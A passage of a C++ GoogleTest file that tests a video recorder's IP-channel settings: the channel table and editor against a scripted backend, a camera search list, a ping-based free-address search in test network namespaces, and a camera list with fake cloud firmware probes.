// The IP-channel pages of a recorder: the channel list and its editor's record against
// the scripted VSDK backend, the camera search list, "Auto IP" in network namespaces the
// test makes, and the camera list with cloud probes and newest firmware from fake_cloud.py.
#include "DigitalChannelSettings/DigitalChannelConnectList.h"
#include "DigitalChannelSettings/DigitlChannelList.h"
#include "DigitalChannelSettings/digitsearchdevicelist.h"
#include "Languages/Languages.h"
#include "SettingsController/SettingsController.h"
#include "Utils/Csv.h"
#include "Utils/DeviceSettings.h"
#include "Utils/Utils.h"
#include "cloud_vsdk_fixture.h"
#include "fake_ui_channel.h"
#include "netns_pair.h"
#include "platform/icmp_ping.h"
#include "qt_waits.h"
#include "test_app.h"
#include "vsdk/tests/session_fixture.h"

#include <QDeadlineTimer>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QQmlComponent>
#include <QQmlContext>
#include <QQmlEngine>
#include <QQuickItem>
#include <QQuickItemGrabResult>
#include <QQuickWindow>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QThreadPool>
#include <QTranslator>

#include <gtest/gtest.h>

#include <atomic>
#include <cstring>
#include <functional>

#include <sys/stat.h>

namespace {

using nlohmann::json;
using vsdk_test::TestDevices;

// Generous: the pool, the fake cloud and the page share the machine with other tests.
template <class Pred> bool settle(Pred pred, int ms = 15000) {
    // The wait spins the event loop in steps of 10 ms rather than sleeping, so queued signals and
    // answers posted by pool jobs can reach this thread meanwhile.
    QDeadlineTimer deadline(ms);
    // The predicate runs before the clock is looked at, so a condition that already holds costs no
    // wait.
    while (!pred() && !deadline.hasExpired())
        QTest::qWait(10);
    // Asked once more after the loop, so a condition that came true during the last wait still
    // counts although the time is up.
    return pred();
}

// Pairs with false in the scripts below: {false, failure(3)} makes the scripted backend call fail
// with code 3. The other fields of the result keep their defaults.
VSDK_Result failure(int code) {
    VSDK_Result r;
    r.code = code;
    return r;
}

// Builds one channel entry with fixed credentials, port 34567, name "front" and stream type 1. The
// getter, CSV and page tests compare against these texts and numbers, so changing one here changes
// their expectations too.
VSDK_DigitalChannelEntry entry(bool enabled, std::array<uint8_t, 4> ip, int status, int protocol = 0,
                               int channel = 0, const std::string &mac = std::string()) {
    VSDK_DigitalChannelEntry e;
    e.enable = enabled ? 1 : 0;
    e.userName = "cam";
    e.password = "Cam-pw-42";
    std::copy(ip.begin(), ip.end(), e.ipAddress);
    e.protocol = protocol;
    e.port = 34567;
    e.configName = "front";
    e.streamType = 1;
    e.status = status;
    e.channel = channel;
    e.macAddress = mac;
    return e;
}

// What the pages showed the user through their channel.
struct Ui {
    // The spies count from their construction on. Make the object before the action under test;
    // what was emitted earlier, such as by a read() in front of it, is not in the counts.
    explicit Ui(test_ui::UiSignals *ui)
        : waits(ui, &test_ui::UiSignals::showUncanceledWait), closes(ui, &test_ui::UiSignals::closeWait),
          messages(ui, &test_ui::UiSignals::showMessage) {}
    // The text is the first argument of showMessage. Comparing the whole list with one expected
    // text also proves that no second message came.
    QStringList texts() const {
        QStringList out;
        for (const QList<QVariant> &m : messages)
            out << m[0].toString();
        return out;
    }
    QSignalSpy waits, closes, messages;
};

// Logs in to a scripted recorder and gives the tests a channel list over it. The login function is
// asked at the time of a call, so the list can be built while the id is still 0 and work after
// SetUp has filled it in.
class ChannelListTest : public vsdk_test::SessionTest {
protected:
    void SetUp() override {
        testApp();
        SessionTest::SetUp();
        VSDK_DigitalChannelDecorderConfig config;
        // The entries below carry channel numbers 4 to 7, following on from an offset of four.
        // Rows show the stored number plus one, so entry 0 with channel 4 appears as channel 5.
        config.channelOffset = 4;
        // One entry for each case the rows tell apart: enabled with status 0, disabled, enabled
        // with status 2 and protocol 1, and enabled with an address starting with 0 and a status
        // of 9. Tests address them by index 0 to 3.
        config.channels = {entry(true, {192, 168, 1, 20}, 0, 0, 4, "00:12:34:56:78:9A"),
                           entry(false, {0, 0, 0, 0}, 1, 0, 5), entry(true, {10, 1, 2, 3}, 2, 1, 6),
                           entry(true, {0, 5, 6, 7}, 9, 0, 7)};
        TestDevices::setDigitalChannels(config);
        id = loginAs(1, "10.0.0.1:34567");
    }
    // Waiting for the job is not enough: its answer reaches the model through this thread's event
    // loop, which the short wait runs.
    void read() {
        list.getDigitalChannelSettings();
        list.waitForJobs();
        QTest::qWait(20);
    }
    QVariant cell(int row, int role) { return list.data(list.index(row), role); }
    // The jobs must be done before the session is torn down, because they use the login and the
    // scripted backend. A program call recorded by the fake channel fails the test whatever else
    // it checked.
    void TearDown() override {
        list.waitForJobs();
        EXPECT_TRUE(fakeUi.programCalls().isEmpty()) << fakeUi.programCalls().join('|').toStdString();
        SessionTest::TearDown();
    }

    // Declaration order matters: the list reads the id and holds on to the fake channel, so both
    // stand before it and are destroyed after it.
    VSDK_LoginId id = 0;
    test_ui::FakeUiChannel fakeUi;
    DigitlChannelList list{[this] { return id; }, fakeUi};
};

TEST_F(ChannelListTest, RowsShowChannelNumbersAndOnlyEnabledEntriesHaveCells) {
    Ui ui(fakeUi.emitted());
    read();
    ASSERT_EQ(list.rowCount(), 4);
    EXPECT_EQ(ui.waits.count(), 1);
    EXPECT_EQ(ui.closes.count(), 1);
    EXPECT_TRUE(ui.messages.isEmpty());
    using R = DigitlChannelList::Roles;
    // Stored channel 4 is shown as 5, and channel 6 in row 2 as 7: the number is counted from one
    // for the user.
    EXPECT_EQ(cell(0, R::ChannelNumberRole).toString(), "5");
    EXPECT_EQ(cell(2, R::ChannelNumberRole).toString(), "7");
    EXPECT_EQ(cell(0, R::StatusRole).toString(),
              qtTrId("devices.settings.video_settings.digital_channels.status.ok"));
    EXPECT_EQ(cell(0, R::ProtocolRole).toString(), qtTrId("Native"));
    EXPECT_EQ(cell(0, R::IpAdressRole).toString(), "192.168.1.20");
    EXPECT_EQ(cell(0, R::PortRole).toInt(), 34567);
    // Disabled: the channel number alone.
    EXPECT_EQ(cell(1, R::ChannelNumberRole).toString(), "6");
    // A disabled entry answers with a valid but empty string. That differs from the invalid
    // QVariant expected below for an unknown status, an unknown role or a row past the end.
    for (int role : {R::StatusRole, R::ProtocolRole, R::IpAdressRole, R::PortRole})
        EXPECT_EQ(cell(1, role), QVariant(QString())) << role;
    EXPECT_EQ(cell(2, R::StatusRole).toString(),
              qtTrId("devices.settings.video_settings.digital_channels.status.error"));
    EXPECT_EQ(cell(2, R::ProtocolRole).toString(), qtTrId("Onvif"));
    EXPECT_FALSE(cell(3, R::StatusRole).isValid()) << "a status the table does not know";
    EXPECT_FALSE(cell(0, 300).isValid());
    EXPECT_FALSE(cell(4, R::ChannelNumberRole).isValid());
    // The role name is what QML delegates bind to, so this spelling is part of the interface and
    // has to change together with them.
    EXPECT_EQ(list.roleNames().value(260), "ipAdress");

    // A recorder family without IP channels: the read error and an empty table.
    TestDevices::backendOf(id)->script("getDigitalChannelSettings", {false, failure(3)});
    read();
    // The failed read drops the four rows that were there, so the table does not go on showing old
    // data beside the error.
    EXPECT_EQ(list.rowCount(), 0);
    EXPECT_EQ(ui.texts(), QStringList{qtTrId("devices.settings.config.read_config_error")});
    // One close for the good read and one for the failed one: a failure must close the wait window
    // too, or the user would be stuck behind it.
    EXPECT_EQ(ui.closes.count(), 2);
}

TEST_F(ChannelListTest, CurrentEntryGettersSettersAndRefusedAddresses) {
    read();
    // Made after read(), so the counts below cover the index writes alone.
    QSignalSpy current(&list, &DigitlChannelList::currentConfigurationChanged);
    QSignalSpy camera(&list, &DigitlChannelList::isDigitCameraChanged);
    EXPECT_FALSE(list.isDigitCamera()) << "no entry at -1";
    EXPECT_EQ(list.digitConfigName(), "");
    EXPECT_FALSE(list.setDigitIpAdress("10.0.0.1"));
    // An index past the four entries is stored and signalled, not refused. The getters have to
    // cope with it, as they do with the initial -1.
    list.setCurrentConfiguration(9);
    EXPECT_FALSE(list.isDigitCamera()) << "beyond the list";
    list.setCurrentConfiguration(0);
    list.setCurrentConfiguration(0);
    // Three writes were made: 9, 0 and 0 again. A setter that skipped equal values would give two.
    EXPECT_EQ(current.count(), 3) << "every write signals, the same value too";
    EXPECT_EQ(camera.count(), 3);
    EXPECT_TRUE(list.isDigitCamera());
    EXPECT_EQ(list.digitConfigName(), "front");
    EXPECT_EQ(list.digitUserName(), "cam");
    EXPECT_EQ(list.digitPassword(), "Cam-pw-42");
    EXPECT_EQ(list.digitIpAdress(), "192.168.1.20");
    EXPECT_EQ(list.digitPort(), 34567);
    EXPECT_EQ(list.digitStreamType(), 1);
    // The rows name protocols 0 and 1, while 7 is neither. The setter does no range check, so a
    // value the recorder sent survives an edit.
    list.setDigitConfigProtocol(7);
    EXPECT_EQ(list.digitConfigProtocol(), 7) << "stored unchanged";

    // An address text above 255, or anything but four numbers, is refused and the entry
    // keeps its address.
    for (const char *bad : {"192.168.1.300", "1.2.3", "1.2.3.4.5", "a.b.c.d", "1..2.3", " 1.2.3.4",
                            "1.2.3.-1", "1.2.3.+4", "256.0.0.1"}) {
        EXPECT_FALSE(list.setDigitIpAdress(QString::fromLatin1(bad))) << bad;
        EXPECT_EQ(list.digitIpAdress(), "192.168.1.20") << bad;
    }
    // 255 is the highest octet accepted; 256 and 300 are in the refused list above.
    EXPECT_TRUE(list.setDigitIpAdress("10.0.0.255"));
    EXPECT_EQ(list.digitIpAdress(), "10.0.0.255");
    EXPECT_TRUE(list.setDigitIpAdress(""));
    EXPECT_EQ(list.digitIpAdress(), "");
    EXPECT_EQ(DigitlChannelList::dotted(list.config().channels[0].ipAddress), "0.0.0.0");

    // This entry holds 0.5.6.7. The getter looks at the first octet and gives an empty text
    // although the other three are set.
    list.setCurrentConfiguration(3);
    EXPECT_EQ(list.digitIpAdress(), "") << "the first octet 0 reads as no address";

    // Filling the disabled entry: the MAC goes, status and channel stay.
    list.setCurrentConfiguration(1);
    EXPECT_FALSE(list.isDigitCamera());
    // The address has to be checked before the first field is written. With 300 as last octet the
    // call returns false and the entry is still disabled, not half filled.
    EXPECT_FALSE(list.addNewDevice("admin", "pw", "10.0.0.300", 1, 80, "door", 0));
    EXPECT_EQ(list.config().channels[1].enable, 0) << "refused: nothing changed";
    EXPECT_TRUE(list.addNewDevice("admin", "pw", "10.0.0.30", 1, 80, "door", 0));
    const VSDK_DigitalChannelEntry &added = list.config().channels[1];
    EXPECT_TRUE(list.isDigitCamera());
    EXPECT_EQ(added.userName, "admin");
    EXPECT_EQ(DigitlChannelList::dotted(added.ipAddress), "10.0.0.30");
    EXPECT_EQ(added.port, 80);
    EXPECT_EQ(added.configName, "door");
    EXPECT_EQ(added.macAddress, "");
    // Status 1 and channel 5 come from the entry built in SetUp; the call has no argument for
    // either, so the slot keeps its place on the recorder.
    EXPECT_EQ(added.status, 1);
    EXPECT_EQ(added.channel, 5);

    list.setCurrentConfiguration(0);
    QSignalSpy reset(&list, &QAbstractItemModel::modelReset);
    // Drops the signals of the index writes above, so the count of one below belongs to
    // deleteDevice alone.
    current.clear();
    // Deleting blanks the entry in place and does not remove it: the other entries keep their
    // indexes, and the slot keeps its channel number and MAC.
    list.deleteDevice();
    const VSDK_DigitalChannelEntry &gone = list.config().channels[0];
    EXPECT_EQ(gone.enable, 0);
    // The joined text is empty only if all three parts are, so one comparison covers them.
    EXPECT_EQ(gone.userName + gone.password + gone.configName, "");
    EXPECT_EQ(gone.port + gone.protocol + gone.streamType, 0);
    EXPECT_EQ(gone.macAddress, "00:12:34:56:78:9A");
    EXPECT_EQ(gone.channel, 4);
    EXPECT_EQ(reset.count(), 1);
    EXPECT_EQ(current.count(), 1);
    EXPECT_FALSE(list.isDigitCamera());
}

// Follows one save through its chain: write, re-read, then the signal that sends the editor back
// to the table. It is run with both steps good, with the write refused and with the re-read
// failing.
TEST_F(ChannelListTest, WriteReReadsAndReturnsToTheTableOnlyAfterAGoodReRead) {
    read();
    QSignalSpy pages(&list, &DigitlChannelList::showPage);
    Ui ui(fakeUi.emitted());
    list.setCurrentConfiguration(2);
    list.setDigitPort(8899);
    list.setDigitalChannelSettings();
    list.waitForJobs();
    // The page change comes after the re-read's answer, later than the end of the write, so it is
    // waited for and not checked at once.
    ASSERT_TRUE(settle([&] { return pages.count() == 1; }));
    // 16 is the number under which the page test further down opens the channel table.
    EXPECT_EQ(pages[0], (QList<QVariant>{16, true}));
    const auto written = TestDevices::writtenDigitalChannels();
    ASSERT_EQ(written.size(), 1u);
    // The whole record goes to the recorder, all four entries, although one port was changed.
    // Entries missing from the list would be missing from the write.
    EXPECT_EQ(written[0].channels.size(), 4u);
    EXPECT_EQ(written[0].channels[2].port, 8899);
    EXPECT_TRUE(ui.messages.isEmpty()) << "no success message";
    // Write and re-read share one wait window, so there is one close for the pair and not two.
    EXPECT_EQ(ui.closes.count(), 1);
    // The table shows what the recorder holds (the scripted one keeps its own record).
    EXPECT_EQ(list.config().channels[2].port, 34567);

    // A refused write: its message, then the re-read, still back to the table.
    TestDevices::backendOf(id)->script("setDigitalChannelSettings", {false, failure(3)});
    list.setDigitalChannelSettings();
    list.waitForJobs();
    ASSERT_TRUE(settle([&] { return pages.count() == 2; }));
    // A refused write reports its own error, and the good re-read behind it adds no message. The
    // table then shows the recorder's values in place of the edit.
    EXPECT_EQ(ui.texts(), QStringList{qtTrId("devices.settings.config.write_config_error")});

    // A failed re-read leaves the editor where it is.
    TestDevices::backendOf(id)->script("getDigitalChannelSettings", {false, failure(3)});
    list.setDigitalChannelSettings();
    list.waitForJobs();
    qtwaits::deliverPosted(); // the re-read's answer is in: a page change would show
    // Still the two page changes from before. With the re-read failed there is nothing current to
    // show in the table, so no further signal may come.
    EXPECT_EQ(pages.count(), 2);
    EXPECT_EQ(ui.texts().last(), qtTrId("devices.settings.config.read_config_error"));
    EXPECT_EQ(ui.closes.count(), 3);
    // The model is empty after the failed re-read even though the editor stays open, so its
    // getters now work with an index beyond the list.
    EXPECT_EQ(list.rowCount(), 0);
}

// --- camera search list ---------------------------------------------------------------

VSDK_DigitalChannelSearchDevice found(const std::string &name, std::array<uint8_t, 4> ip,
                                      const std::string &mac, int type, int protocol) {
    VSDK_DigitalChannelSearchDevice d;
    d.name = name;
    std::copy(ip.begin(), ip.end(), d.ipAddress);
    const uint8_t mask[4] = {255, 255, 255, 0}, gw[4] = {ip[0], ip[1], ip[2], 1};
    std::copy(mask, mask + 4, d.subnetMask);
    std::copy(gw, gw + 4, d.gateway);
    d.port = 34567;
    d.macAddress = mac;
    d.deviceType = type;
    d.protocol = protocol;
    return d;
}

TEST_F(ChannelListTest, SearchListRowsGettersAndTemporarySettings) {
    DigitSearchDeviceList search([this] { return id; }, fakeUi);
    // Before a search there are no rows, and the getters answer with empty texts and 0 instead of
    // reaching into an empty list.
    EXPECT_EQ(search.rowCount(), 0);
    EXPECT_EQ(search.getIpAdress(0), "");
    EXPECT_EQ(search.getPort(0), 0);
    EXPECT_EQ(search.data(search.index(0, 0), 257), QVariant(QString()));

    TestDevices::setDigitalSearch({found("cam-a", {192, 168, 1, 64}, "00:AA:00:00:00:01", 2, 1),
                                   found("nvr-b", {192, 168, 1, 65}, "00:AA:00:00:00:02", 5, 0),
                                   found("dvr-c", {192, 168, 1, 66}, "00:AA:00:00:00:03", 1, 0)});
    Ui ui(fakeUi.emitted());
    search.searchDeviceDeviceList();
    search.waitForJobs();
    // The rows arrive through the event loop after the job has ended, so the row count is waited
    // for.
    ASSERT_TRUE(settle([&] { return search.rowCount() == 3; }));
    EXPECT_EQ(ui.waits.count(), 1);
    EXPECT_EQ(ui.closes.count(), 1);
    using R = DigitSearchDeviceList::Roles;
    // The index column is counted from one: row 0 shows 1.
    EXPECT_EQ(search.data(search.index(0, 0), R::Index1Role).toInt(), 1);
    EXPECT_EQ(search.data(search.index(0, 0), R::ProtocolRole).toString(), "Onvif");
    EXPECT_EQ(search.data(search.index(1, 0), R::ProtocolRole).toString(), "Native");
    EXPECT_EQ(search.data(search.index(1, 0), R::IpAdressRole).toString(), "192.168.1.65");
    EXPECT_EQ(search.data(search.index(1, 0), R::MacAdressRole).toString(), "00:AA:00:00:00:02");
    EXPECT_EQ(search.data(search.index(1, 0), R::DevicePortRole).toInt(), 34567);
    EXPECT_EQ(search.getDeviceName(0), "cam-a");
    EXPECT_EQ(search.getSubmask(0), "255.255.255.0");
    EXPECT_EQ(search.getGateway(0), "192.168.1.1");
    EXPECT_EQ(search.getDeviceProtocol(0), 1);
    // getDeviceType translates the recorder's number. In these rows a raw 2 becomes 0, 5 becomes 3
    // and 1 stays 1, so its result must not be compared with the raw deviceType.
    EXPECT_EQ(search.getDeviceType(0), 0) << "type 2";
    EXPECT_EQ(search.getDeviceType(1), 3) << "type 5";
    EXPECT_EQ(search.getDeviceType(2), 1);
    // Row 3 is the first one past the three found devices.
    EXPECT_EQ(search.getMacAdress(3), "");

    // The temporary record: absent until made, signals only on request.
    search.setTempIpAdress("10.1.1.1");
    EXPECT_EQ(search.tempIpAdress(), "");
    search.newTempSettings();
    // The spies are made once the record exists, so the expected count of one does not depend on
    // what newTempSettings emits.
    QSignalSpy temp(&search, &DigitSearchDeviceList::updateSettingsTemp);
    QSignalSpy dialog(&search, &DigitSearchDeviceList::updateDialogChangeIP);
    QSignalSpy address(&search, &DigitSearchDeviceList::ipadressChanged);
    search.setTempIpAdress("10.1.1.1");
    search.setTempSubmask("255.0.0.0");
    search.setTempGatwey("10.0.0.1");
    search.setTempUserName("u");
    search.setTempPassword("p");
    search.setTempMacAdress("m");
    search.setTempPort(81);
    // Read through Qt's property system and not the getter, which also checks the name by which
    // QML reaches the value.
    EXPECT_EQ(search.property("tempGatwey").toString(), "10.0.0.1");
    EXPECT_EQ(search.tempPort(), 81);
    // The seven setters above stay silent; this call announces them together, so a listener does
    // not see a half-filled record.
    search.updateTempSettings();
    EXPECT_EQ(temp.count(), 1);
    // Counts cannot be negative, so a sum of 0 means that neither signal came.
    EXPECT_EQ(dialog.count() + address.count(), 0);

    // Drops the found devices and the temporary record together. The setters are ignored again
    // until a new record is made.
    search.delete_pDigitDepiceList();
    EXPECT_EQ(search.rowCount(), 0);
    EXPECT_EQ(search.tempIpAdress() + search.tempSubmask() + search.tempGatwey() + search.tempUserName() +
                  search.tempPassword() + search.tempMacAdress(),
              "");
    EXPECT_EQ(search.tempPort(), 0);
    search.setTempPort(5);
    EXPECT_EQ(search.tempPort(), 0) << "ignored without a record";

    // A failing search: the read error and an empty table.
    TestDevices::backendOf(id)->script("digitChannelConfig_SearchDevice", {false, failure(3)});
    search.searchDeviceDeviceList();
    search.waitForJobs();
    QTest::qWait(20);
    EXPECT_EQ(search.rowCount(), 0);
    EXPECT_EQ(ui.texts(), QStringList{qtTrId("devices.settings.config.read_config_error")});
}

// --- free address ----------------------------------------------------------------------

TEST(FreeAddressText, IpToStringEitherByteOrder) {
    // The bytes C0 A8 01 05 are 192, 168, 1 and 5. With false the highest byte comes first; with
    // true the order is reversed, giving 5.1.168.192.
    EXPECT_EQ(DigitSearchDeviceList::ipToString(0xC0A80105u, false), "192.168.1.5");
    EXPECT_EQ(DigitSearchDeviceList::ipToString(0xC0A80105u, true), "5.1.168.192");
}

// Runs the search for a free address against real pings inside a network namespace. The random
// numbers are scripted, so the candidates are known beforehand and can be counted.
class AutoIpTest : public ::testing::Test {
protected:
    void SetUp() override {
        testApp();
        // The record must exist before the address is set, since setters without one are ignored.
        // The text "kept" is no address, so finding it afterwards proves that the search left the
        // record alone.
        list.newTempSettings();
        list.setTempIpAdress("kept");
    }
    void TearDown() override {
        EXPECT_TRUE(fakeUi.programCalls().isEmpty()) << fakeUi.programCalls().join('|').toStdString();
        // The random source is static and the lambda set by draws() captures this fixture. It has
        // to be replaced before the object goes, or a later search would call into a destroyed
        // test. The ping program below is shared in the same way.
        DigitSearchDeviceList::setRandomSource({});
        platform::setPingProgram("");
    }
    // Draws the given numbers in turn (the last one repeats) and counts them.
    void draws(std::vector<quint32> numbers) {
        // The numbers are captured by value, because the argument is gone by the time the search
        // draws.
        DigitSearchDeviceList::setRandomSource([this, numbers] {
            // The counter goes on past the end of the list while the index is held at the last
            // number. With {0, 1000} a third draw gives 1000 again, and drawn still shows how
            // often the search asked.
            const size_t i = drawn++;
            return numbers[std::min(i, numbers.size() - 1)];
        });
    }
    // Runs the search on this thread (it is inside the test's namespace).
    void search() {
        // The spies live for one search, so the check below holds for that run alone: whatever the
        // outcome, the wait window is closed exactly once.
        Ui ui(fakeUi.emitted());
        list.findFreeIPNow();
        QTest::qWait(30);
        EXPECT_EQ(ui.closes.count(), 1);
    }

    test_ui::FakeUiChannel fakeUi;
    // An empty login function is enough here, as these tests use the address search and the
    // temporary record and ask the recorder nothing.
    DigitSearchDeviceList list{{}, fakeUi};
    QSignalSpy proposed{&list, &DigitSearchDeviceList::updateDialogChangeIP};
    std::atomic<size_t> drawn{0};
};

// It has to be a macro: GTEST_SKIP returns from the function it stands in, and from a helper
// function the test body would simply go on.
#define NAMESPACES_OR_SKIP(ns)                                                                               \
    if (!(ns).ready())                                                                                       \
    GTEST_SKIP() << "network namespaces are not available here (ip netns add / setns refused)"

TEST_F(AutoIpTest, ProposesTheFirstSilentAddressOfA24) {
    // The first address is this PC's side. Those in braces sit at the far end of the link and
    // answer pings, and the last argument is the default gateway.
    NetnsPair ns("10.232.1.37/24", {"10.232.1.1/24", "10.232.1.2/24", "10.232.1.3/24"}, "10.232.1.1");
    NAMESPACES_OR_SKIP(ns);
    // The gateway is looked up by the PC's own address, so an address in the same network that the
    // PC does not have finds nothing.
    EXPECT_EQ(getDefaultGateway("10.232.1.37"), "10.232.1.1");
    EXPECT_EQ(getDefaultGateway("10.232.1.99"), "") << "not an address of this PC";
    // A draw counts from the second host number: 0 is .2, 1 is .3 and 2 is .4. Host .1, the
    // gateway here, is not reached by these draws.
    draws({0, 1, 2}); // .2 and .3 answer, .4 is free
    search();
    ASSERT_EQ(proposed.count(), 1);
    EXPECT_EQ(list.tempIpAdress(), "10.232.1.4");
    EXPECT_EQ(list.tempSubmask(), "255.255.255.0");
    EXPECT_EQ(list.tempGatwey(), "10.232.1.1");
    // Two answered addresses and one silent one make three draws; the search stops at the first
    // address without an answer.
    EXPECT_EQ(drawn.load(), 3u);
}

TEST_F(AutoIpTest, ProposesAnAddressOfA16Network) {
    NetnsPair ns("10.233.0.5/16", {"10.233.0.1/16", "10.233.0.2/16"}, "10.233.0.1");
    NAMESPACES_OR_SKIP(ns);
    // Draw 1000 is host 1002, and 1002 = 3 * 256 + 234, which gives the last two octets 3.234. An
    // address built from the last octet alone would go wrong in a network of this size.
    draws({0, 1000}); // 10.233.0.2 answers; host 1002 is 10.233.3.234
    search();
    ASSERT_EQ(proposed.count(), 1);
    EXPECT_EQ(list.tempIpAdress(), "10.233.3.234");
    EXPECT_EQ(list.tempSubmask(), "255.255.0.0");
    EXPECT_EQ(list.tempGatwey(), "10.233.0.1");
}

TEST_F(AutoIpTest, NothingIsProposedWhenEveryCandidateAnswersOrCannotBePinged) {
    NetnsPair ns("10.234.0.5/24", {"10.234.0.1/24", "10.234.0.2/24"}, "10.234.0.1");
    NAMESPACES_OR_SKIP(ns);
    draws({0}); // always 10.234.0.2, which answers
    search();
    // The search gives up after five candidates, even when the source repeats the same one, so a
    // full network cannot keep it running.
    EXPECT_EQ(drawn.load(), 5u);
    EXPECT_EQ(proposed.count(), 0);
    EXPECT_EQ(list.tempIpAdress(), "kept") << "no bare network prefix";

    // No ICMP socket here (a new namespace allows none) and no ping program: the silent
    // 10.234.0.200 could not be tested, so it is not free.
    EXPECT_FALSE(DigitSearchDeviceList::ping("10.234.0.200"));
    platform::setPingProgram("/nonexistent/ping");
    // True covers both an answer and a test that could not be made. An untested address therefore
    // counts as taken and is not proposed.
    EXPECT_TRUE(DigitSearchDeviceList::ping("10.234.0.200"));
    // The counter still holds the five draws of the first search and has to go back to 0 for the
    // next count to mean anything.
    drawn = 0;
    // 198 is host 200, the silent address from above. It would be proposed if the ping worked, so
    // five draws without a proposal show the effect of the missing program.
    draws({198});
    search();
    EXPECT_EQ(drawn.load(), 5u);
    EXPECT_EQ(proposed.count(), 0);
    EXPECT_EQ(list.tempIpAdress(), "kept");
}

TEST_F(AutoIpTest, NoRouteOrNoHostNumbersOrARouteOfAnotherEntryEndWithoutPinging) {
    {
        // Each pair lives in its own block, so its namespaces are gone before the next pair is set
        // up. There is no default route in this one.
        NetnsPair ns("10.235.0.5/24", {"10.235.0.1/24"}, QString());
        NAMESPACES_OR_SKIP(ns);
        EXPECT_EQ(getDefaultGateway("10.235.0.5"), "");
        // 7 would give a candidate if the search got as far as drawing. The count of 0 at the end
        // shows that it stopped earlier.
        draws({7});
        search();
    }
    {
        // A /31 holds two addresses, here the PC's and the gateway's, so there is no host number
        // left to draw from.
        NetnsPair ns("10.236.0.0/31", {"10.236.0.1/31"}, "10.236.0.1");
        NAMESPACES_OR_SKIP(ns);
        draws({7});
        search();
    }
    {
        // The first IPv4 entry's network has no route of its own: the interface is passed
        // over although its second entry's network has one.
        NetnsPair ns("10.238.0.5/24", {"10.239.0.1/24"}, QString());
        NAMESPACES_OR_SKIP(ns);
        ASSERT_TRUE(
            NetnsPair::run({"ip", "-n", ns.home, "addr", "add", "10.239.0.5/24", "dev", ns.homeLink}));
        // The address of the step before must be in place first: the kernel takes a gateway only
        // if it can be reached over an existing network of the interface.
        ASSERT_TRUE(NetnsPair::run({"ip", "-n", ns.home, "route", "add", "default", "via", "10.239.0.1"}));
        draws({7});
        search();
    }
    // Checked once for all three cases, as the counter is not reset between them: none of the
    // searches drew a number.
    EXPECT_EQ(drawn.load(), 0u);
    EXPECT_EQ(proposed.count(), 0);
    EXPECT_EQ(list.tempIpAdress(), "kept");
}

// --- cameras of a recorder --------------------------------------------------------------

// The file as Python's csv module reads it, one JSON array of rows.
json readCsv(const QString &path) {
    // An independent reader, so that an error shared by the writer and the parser in Csv.h cannot
    // hide. newline='' hands line breaks inside quoted fields through unchanged, and the delimiter
    // is a semicolon.
    QProcess py;
    py.start(QStringLiteral("python3"), {"-c",
                                         "import csv,json,sys\n"
                                         "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
                                         "    print(json.dumps(list(csv.reader(f, delimiter=';'))))",
                                         path});
    if (!py.waitForFinished(10000))
        return json();
    // Parsing without exceptions gives a discarded value on bad output, and a time-out above gives
    // null. Neither equals an expected table, so the caller's comparison fails instead of the test
    // aborting.
    return json::parse(py.readAllStandardOutput().toStdString(), nullptr, false);
}

// Puts a scripted recorder and the fake cloud together: the recorder reports channels and found
// devices, the cloud says what each MAC is and which firmware is newest.
class CameraListTest : public CloudVsdkTest {
protected:
    void SetUp() override {
        testApp();
        CloudVsdkTest::SetUp();
        // A failed ASSERT in the base SetUp returns from that function alone, so it has to be
        // asked for here before going on without a cloud.
        if (HasFatalFailure())
            return;
        // A loaded machine answers slowly; a cloud time-out would drop a camera.
        Cloud::TransportSettings settings = Cloud::transportSettings();
        settings.timeout = std::chrono::milliseconds(10000);
        Cloud::setTransportSettings(settings);
        VSDK_cleanup(nullptr); // the cloud client takes the settings when it is made
        VSDK_init(nullptr);
        // After the layer's start, which registers the family backends.
        TestDevices::install();
        TestDevices::reset();
        // The login's answer must be scripted before VSDK_login asks for it. Address and type have
        // to match those in the login record below.
        TestDevices::scriptLogin("10.0.0.1:34567", 1, VSDK_Result{});
        VSDK_LoginInfo info;
        info.sdkType = 1;
        info.connectStr = "10.0.0.1:34567";
        info.userName = "admin";
        info.password = "secretpw";
        VSDK_Result r;
        ASSERT_TRUE(VSDK_login(&info, &r)) << r.code;
        id = info.loginId;
    }
    // The list's jobs use both the recorder and the cloud, so they end first. The scripted
    // backends are taken out after the base class has torn down.
    void TearDown() override {
        list.waitForJobs();
        EXPECT_TRUE(fakeUi.programCalls().isEmpty()) << fakeUi.programCalls().join('|').toStdString();
        CloudVsdkTest::TearDown();
        TestDevices::uninstall();
    }
    // The fake cloud keys its probes by the MAC as a decimal number in text form, not by the colon
    // notation.
    static std::string hwid(const char *mac) {
        return std::to_string(Utils::macToNumber(QString::fromLatin1(mac)));
    }
    // The cloud's answer for one camera. The firmware name is put together from it: UDID 7, board
    // A1, module M2, stamp S3 and date 2022-01-10 give U.7.B.A1.C.M2.S.S3.D.20220110. The part
    // before .D. is the key under which firmware_by_code holds the newest version.
    static json probe(int type, const char *board, const char *date, int protocol = 3) {
        json p = {{"error_code", 0},
                  {"device_type", std::to_string(type)},
                  {"device_udid", 7},
                  {"device_model", "C1"},
                  {"firmware_board", board},
                  {"firmware_stamp", "S3"},
                  {"cloud_protocol", protocol},
                  {"cloud_module_name", "M2"},
                  {"cloud_module_is_latest", false},
                  {"firmware_date", date}};
        return p;
    }
    // A null date leaves the key out of the entry altogether, which stands for a newest firmware
    // whose date the cloud does not give.
    static json latest(const char *date) {
        json e = {{"id", 3}, {"url", "http://127.0.0.1/fw/N1.A2.B3.20220110123456V2.bin"}, {"hash", "00"}};
        if (date)
            e["date"] = date;
        return json::array({e});
    }
    void refresh() {
        list.refreshModel();
        list.waitForJobs();
        QTest::qWait(30);
    }
    VSDK_LoginId id = 0;
    test_ui::FakeUiChannel fakeUi;
    DigitalChannelConnectList list{[this] { return id; }, fakeUi};
};

TEST_F(CameraListTest, AttachedAndFoundCamerasWithFirmwareMarksInOrderAndTheirCsv) {
    TestDevices::setDigitalSearch({found("a", {192, 168, 1, 20}, "00:AA:00:00:00:01", 2, 0),
                                   found("b", {192, 168, 1, 9}, "00:AA:00:00:00:02", 2, 0),
                                   found("c", {192, 168, 1, 30}, "00:AA:00:00:00:03", 2, 0),
                                   found("d", {192, 168, 1, 40}, "00:AA:00:00:00:04", 2, 0),
                                   found("e", {192, 168, 1, 50}, "00:AA:00:00:00:05", 2, 0)});
    VSDK_DigitalChannelDecorderConfig config;
    config.channelOffset = 4;
